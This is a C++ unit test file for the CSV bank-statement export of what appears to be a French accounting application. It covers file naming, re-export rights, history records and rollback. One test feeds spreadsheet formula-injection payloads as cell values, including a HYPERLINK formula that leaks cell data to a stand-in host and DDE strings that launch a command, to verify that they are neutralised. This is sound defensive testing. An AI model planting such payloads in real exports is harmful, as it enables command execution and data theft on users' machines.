#include "export/CsvExport.h"
#include "export/ExportSelection.h"
#include "ExportFixture.h"

namespace qv::test {
namespace {

namespace fs = std::filesystem;
using Table = std::vector<std::vector<std::string>>;

const std::string kIban = "FR7630001007941234567890185";
// The account key of a card is the IBAN followed by a suffix, so the lines of the card form a
// group and a file of their own.
const std::string kCarte = "FR7630001007941234567890185CB01";

class CsvExportTest : public ExportFixture {
protected:
  int Exporter(const std::string& mode = "EXPORT", const fs::path& dir = {}, bool commande = false,
               const std::string& prefixe = "") {
    // An empty dir is replaced by out(), so the fallback to the default folder can't be reached
    // through this helper; ModeWordsPrefixAndFolders calls ExporterCSVCompte directly for that.
    return ExporterCSVCompte(dm(), prefixe, (dir.empty() ? out() : dir).string(), "", "", mode, commande);
  }
  // With inclure the load also takes lines already exported; without it they are left out, which
  // is why a second plain load after an export gives 0.
  int Charger(bool inclure = false, const std::string& filtre = "") {
    return ChargerExportEnMemTable(dm(), "", "", "", "", inclure, filtre);
  }
};

TEST_F(CsvExportTest, TwoIbanRunGolden) {
  Compte(kIban);
  Compte(kCarte, "card", "Banque Test / CARTE");
  const long long l1 = Ajouter({.date = "2024-03-05", .amount = -12.5, .description = "Prélèvement EDF électricité",
                                .id_bridge = "9001", .value_date = "2024-03-06"});
  const long long l2 = Ajouter({.date = "2024-03-10", .amount = 100, .description = "Virement Dupont & Fils",
                                .id_bridge = "9002"});
  const long long l3 = Ajouter({.date = "2024-03-15", .amount = -45.99,
                                .description = "ABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789ABCD", .id_bridge = "9003"});
  // A zero amount still counts as a line but adds to neither total: the IBAN has 5 lines, debit
  // 12.50 + 45.99 = 58.49 and credit 100 + 7.30 = 107.30.
  const long long l4 = Ajouter({.date = "2024-03-20", .amount = 0, .description = "Frais offerts", .id_bridge = "9004"});
  const long long l5 = Ajouter({.date = "2024-03-31", .amount = 7.3, .description = "Remise\r\nchèque;42",
                                .id_bridge = "9005", .updated_at = "2024-04-01T08:00:00;Z"});
  const long long c1 = Ajouter({.iban = kCarte, .date = "2024-03-12", .amount = -23.4, .description = "CB CAFÉ DU COIN",
                                .id_bridge = "9101", .account_type = "card", .bank_name = "Banque Test / CARTE",
                                .compte_id = 2});
  // A card line deleted by a correction and a twin of another channel never leave.
  Ajouter({.iban = kCarte, .date = "2024-03-13", .amount = -5, .description = "Supprimee", .account_type = "card",
           .compte_id = 2, .supprimee = 1});
  // Same date and amount as l2 but another account_id: one of the pair is hidden and counted in
  // NbJumeauxMasques, so the load gives 5 + 1 = 6 lines.
  Ajouter({.date = "2024-03-10", .amount = 100, .description = "VIREMENT DUPONT", .id_bridge = "9902",
           .account_id = "2002"});

  ASSERT_EQ(Charger(), 6);
  EXPECT_EQ(dm().NbJumeauxMasques, 1);
  const long long before = LastLogId();
  EXPECT_EQ(Exporter(), 6);

  // The name holds the IBAN, the first and last date of the group's lines, then the moment of the
  // export. The card has one live line, so both its dates are 12-03-2024.
  const std::string f1 = (out() / ("export_" + kIban + "_05-03-2024_31-03-2024_du_20-05-2024_143005.csv")).string();
  const std::string f2 = (out() / ("export_" + kCarte + "_12-03-2024_12-03-2024_du_20-05-2024_143005.csv")).string();
  // The card file sorts first: after the common IBAN comes C in one name and an underscore in the
  // other, and C is the smaller byte.
  EXPECT_EQ(Files(out()), (std::vector<fs::path>{f2, f1})); // sorted by name
  ExpectGolden(f1, "statement_two_iban_1.csv");
  ExpectGolden(f2, "statement_two_iban_2.csv");

  EXPECT_EQ(Rows(db(), "SELECT compte_id, date_export, heure_export, user_export, format_export, iban, "
                       "date_debut_export, date_fin_export, nb_ecritures_exportees, total_debit_exporte, "
                       "total_credit_exporte, fichier_genere, type_export FROM T_EXPORTS ORDER BY export_id"),
            (Table{{"1", "2024-05-20", "14:30:05", "alice", "CSV", kIban, "2024-03-05", "2024-03-31", "5", "58.49",
                    "107.3", f1, "EXPORT"},
                   {"2", "2024-05-20", "14:30:05", "alice", "CSV", kCarte, "2024-03-12", "2024-03-12", "1", "23.4",
                    "0.0", f2, "EXPORT"}}));
  EXPECT_EQ(Rows(db(), "SELECT ecriture_id, date_export, heure_export, user_export, format_dernier_export, nb_exports "
                       "FROM T_ECRITURES WHERE nb_exports > 0 ORDER BY ecriture_id"),
            (Table{{std::to_string(l1), "2024-05-20", "14:30:05", "alice", "CSV", "1"},
                   {std::to_string(l2), "2024-05-20", "14:30:05", "alice", "CSV", "1"},
                   {std::to_string(l3), "2024-05-20", "14:30:05", "alice", "CSV", "1"},
                   {std::to_string(l4), "2024-05-20", "14:30:05", "alice", "CSV", "1"},
                   {std::to_string(l5), "2024-05-20", "14:30:05", "alice", "CSV", "1"},
                   {std::to_string(c1), "2024-05-20", "14:30:05", "alice", "CSV", "1"}}));
  // Three log lines per file, then one summary for the run, whose debit is the sum over both
  // files: 58.49 + 23.40 = 81.89.
  EXPECT_EQ(LogsAfter(before),
            (std::vector<std::string>{
                "  " + kIban + " : 5 écritures (Débit 58,49 / Crédit 107,30)", "    Fichier : " + f1,
                "Historique export : " + kIban + " / EXPORT / 5 ligne(s) flaguée(s)",
                "  " + kCarte + " : 1 écritures (Débit 23,40 / Crédit 0,00)", "    Fichier : " + f2,
                "Historique export : " + kCarte + " / EXPORT / 1 ligne(s) flaguée(s)", "--- Export CSV terminé ---",
                "Mode demandé : EXPORT",
                "Type réel dans T_EXPORTS : EXPORT ou REEXPORT selon présence de lignes déjà exportées par IBAN",
                "Préfixe : (aucun)", "Chemin : " + out().string() + "/", "Nombre de fichiers : 2",
                "Total écritures : 6", "Total débit global  : 81,89 €", "Total crédit global : 107,30 €"}));

  // Nothing left for a plain export.
  EXPECT_EQ(Charger(), 0);
}

TEST_F(CsvExportTest, ReexportRefusedBeforeAnyFile) {
  Ajouter({.iban = "FRA"});
  Ajouter({.iban = "FRB", .date_export = "2024-04-01"});
  dm().user_courant_niveau = 8;
  ASSERT_EQ(Charger(true), 2);
  // Re-export needs level 9. Asking for a plain EXPORT is refused as well, because the loaded FRB
  // line already has an export date.
  for (const std::string mode : {"REEXPORT", " reexport ", "EXPORT"}) {
    try {
      Exporter(mode);
      ADD_FAILURE() << mode;
    } catch (const std::runtime_error& e) {
      EXPECT_STREQ(e.what(), "Réexportation réservée au niveau 9") << mode;
    }
    EXPECT_FALSE(fs::exists(out())) << mode;
    EXPECT_EQ(Rows(db(), "SELECT COUNT(*) FROM T_EXPORTS")[0][0], "0");
  }
  // The command line may re-export at any level.
  EXPECT_EQ(Exporter("REEXPORT", {}, true), 2);
  // The type is settled per IBAN by its lines, not by the mode asked for: FRA had no export yet,
  // so it is recorded as EXPORT though the mode was REEXPORT.
  EXPECT_EQ(Rows(db(), "SELECT iban, type_export FROM T_EXPORTS ORDER BY iban"),
            (Table{{"FRA", "EXPORT"}, {"FRB", "REEXPORT"}}));
}

TEST_F(CsvExportTest, ModeWordsPrefixAndFolders) {
  Ajouter({.iban = "FR 1/2"});
  struct Case {
    std::string mode, prefixe, dossier, logMode, debutNom;
  };
  // A blank prefix counts as none, a slash in a prefix or IBAN becomes an underscore, and an
  // unknown or empty mode word is logged as EXPORT. An empty folder stands for chemin_releve.
  const Case cases[] = {
      {"reexport", "   ", "a", "Mode demandé : REEXPORT", "export_FR_1_2_"},
      {"TOUS", "Mon/Pref", "b/", "Mode demandé : EXPORT", "Mon_Pref_export_FR_1_2_"},
      {"", "", "", "Mode demandé : EXPORT", "export_FR_1_2_"},
  };
  for (const auto& c : cases) {
    // The first pass marks the line as exported, so later passes find it only because the load
    // includes exported lines.
    ASSERT_EQ(Charger(true), 1);
    const fs::path dir = c.dossier.empty() ? fs::path(dm().chemin_releve) : out(c.dossier);
    const std::string dest = c.dossier.empty() ? std::string() : out(c.dossier).string();
    const long long before = LastLogId();
    EXPECT_EQ(ExporterCSVCompte(dm(), c.prefixe, dest, "", "", c.mode, false), 1);
    const auto files = Files(dir);
    ASSERT_EQ(files.size(), 1u) << dir;
    EXPECT_EQ(files[0].filename().string().rfind(c.debutNom, 0), 0u) << files[0];
    const auto logs = LogsAfter(before);
    EXPECT_NE(std::find(logs.begin(), logs.end(), c.logMode), logs.end()) << c.mode;
    std::string dirText = dir.string();
    if (dirText.back() != '/') dirText += '/';
    EXPECT_NE(std::find(logs.begin(), logs.end(), "Chemin : " + dirText), logs.end());
  }
}

TEST_F(CsvExportTest, EmptySelectionAndUndatedGroup) {
  // A closed table stands for an export without a load: it returns 0 with a hint in the log and
  // creates no folder.
  dm().FDMemTableExport.Close();
  const long long before = LastLogId();
  EXPECT_EQ(Exporter(), 0);
  EXPECT_EQ(LogsAfter(before), (std::vector<std::string>{"Aucune donnée à exporter (chargez d'abord)"}));
  EXPECT_FALSE(fs::exists(out()));

  // Without a date both ends of the period fall back to 30-12-1899, day zero of Delphi dates, in
  // the file name and in the history; the cell in the CSV stays empty.
  Ajouter({.iban = "FRA", .date = "", .id_bridge = "R1"});
  Ajouter({.iban = "", .date = "2024-03-01"});
  ASSERT_EQ(Charger(), 2);
  EXPECT_EQ(Exporter(), 1); // the line without IBAN belongs to no file
  const auto files = Files(out());
  ASSERT_EQ(files.size(), 1u);
  EXPECT_EQ(files[0].filename(), "export_FRA_30-12-1899_30-12-1899_du_20-05-2024_143005.csv");
  EXPECT_EQ(Rows(db(), "SELECT date_debut_export, date_fin_export FROM T_EXPORTS"),
            (Table{{"1899-12-30", "1899-12-30"}}));
  EXPECT_EQ(ReadFile(files[0]), "date;date_valeur;description;debit;credit;reference;account_id;iban;type_compte;"
                                "updated_at\r\n;;Achat;12.50;;R1;1001;FRA;checking;2024-03-06T10:00:00Z\r\n");
  EXPECT_EQ(Logs("Ecritures sans IBAN%"), (std::vector<std::string>{"Ecritures sans IBAN non exportées : 1"}));
}

TEST_F(CsvExportTest, FailedRecordingLeavesNoFileNoMarkNoHistory) {
  Ajouter({.iban = "FRA"});
  const long long b = Ajouter({.iban = "FRB"});
  // The trigger makes the mark of FRB fail in the middle of the run. Each IBAN is recorded on its
  // own, so only the work for FRB is undone and FRA keeps its file, mark and history row.
  db().exec("CREATE TRIGGER test_panne BEFORE UPDATE OF nb_exports ON T_ECRITURES WHEN OLD.ecriture_id = " +
            std::to_string(b) + " BEGIN SELECT RAISE(ABORT, 'panne de marquage'); END");
  ASSERT_EQ(Charger(), 2);
  EXPECT_THROW(Exporter(), SQLite::Exception);
  // FRA was done before the failure and stays whole; FRB left nothing behind.
  const auto files = Files(out());
  ASSERT_EQ(files.size(), 1u);
  EXPECT_EQ(files[0].filename().string().rfind("export_FRA_", 0), 0u);
  EXPECT_EQ(Rows(db(), "SELECT iban, nb_exports FROM T_ECRITURES ORDER BY iban"), (Table{{"FRA", "1"}, {"FRB", "0"}}));
  EXPECT_EQ(Rows(db(), "SELECT iban FROM T_EXPORTS"), (Table{{"FRA"}}));
}

TEST_F(CsvExportTest, PlainExportAfterReexportAndNoOverwrite) {
  // Carries an earlier export by bob. Both runs below raise its counter, but the date and user of
  // that first export must stay.
  Ajouter({.iban = "FRA", .date = "2024-03-01", .date_export = "2024-04-01", .heure_export = "09:00:00",
           .user_export = "bob"});
  Ajouter({.iban = "FRA", .date = "2024-03-02"});
  ASSERT_EQ(Charger(true), 2);
  EXPECT_EQ(Exporter("REEXPORT"), 2);
  // The same selection again in the same second: a second file, the first one untouched.
  const auto first = Files(out());
  ASSERT_EQ(first.size(), 1u);
  const std::string content = ReadFile(first[0]);
  EXPECT_EQ(Exporter("REEXPORT"), 2);
  const auto both = Files(out());
  ASSERT_EQ(both.size(), 2u);
  // The fixed clock gives both runs the same name, so the second takes the suffix _2. It sorts
  // after the first because a dot comes before an underscore.
  EXPECT_EQ(both[1].filename().string(), first[0].stem().string() + "_2.csv");
  EXPECT_EQ(ReadFile(first[0]), content);
  EXPECT_EQ(Rows(db(), "SELECT fichier_genere FROM T_EXPORTS ORDER BY export_id"),
            (Table{{first[0].string()}, {both[1].string()}}));
  EXPECT_EQ(Rows(db(), "SELECT user_export, date_export, nb_exports FROM T_ECRITURES ORDER BY ecriture_id"),
            (Table{{"bob", "2024-04-01", "2"}, {"alice", "2024-05-20", "2"}}));

  const long long nouvelle = Ajouter({.iban = "FRA", .date = "2024-03-03"});
  ASSERT_EQ(Charger(false), 1);
  EXPECT_EQ(dm().FDMemTableExport.rows[0].ecriture_id, nouvelle);
}

TEST_F(CsvExportTest, HostileTextCellsGoldenNeitherRunNorSplit) {
  // Every text cell of a line may come from outside; none may run as a formula, open a
  // quoted cell or break the line. The dates and amounts stay as they are.
  Compte(kIban);
  const std::string libelles[] = {
      "=HYPERLINK(\"http://x.test/?\"&A1,\"clic\")", "+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0",
      "@SUM(1+1)*cmd|' /C calc'!A0", "\"ouvre une cellule", "\tTabulation", "\x07=BEL puis formule",
      std::string("NUL\0\x1B[31m ESC\x7F DEL\x08", 19), "  -espaces puis tiret", "Retrait 12-03 = 45,90 @ agence"};
  int k = 0;
  for (const std::string& libelle : libelles) {
    Ligne l;
    l.date = "2024-03-0" + std::to_string(1 + k % 9);
    l.amount = k % 2 ? 10.0 + k : -10.0 - k;
    l.description = libelle;
    l.id_bridge = "900" + std::to_string(k++);
    Ajouter(l);
  }
  Ligne autres;
  autres.date = "2024-03-10";
  autres.id_bridge = "-5";
  autres.account_id = "@1001";
  autres.account_type = "+checking";
  autres.updated_at = "=NOW()";
  autres.value_date = "2024-03-11";
  Ajouter(autres);
  ASSERT_EQ(Charger(), 11);
  EXPECT_EQ(Exporter(), 11);
  const auto files = Files(out());
  ASSERT_EQ(files.size(), 1u);
  ExpectGolden(files[0], "statement_hostile_cells.csv");
}

} // namespace
} // namespace qv::test
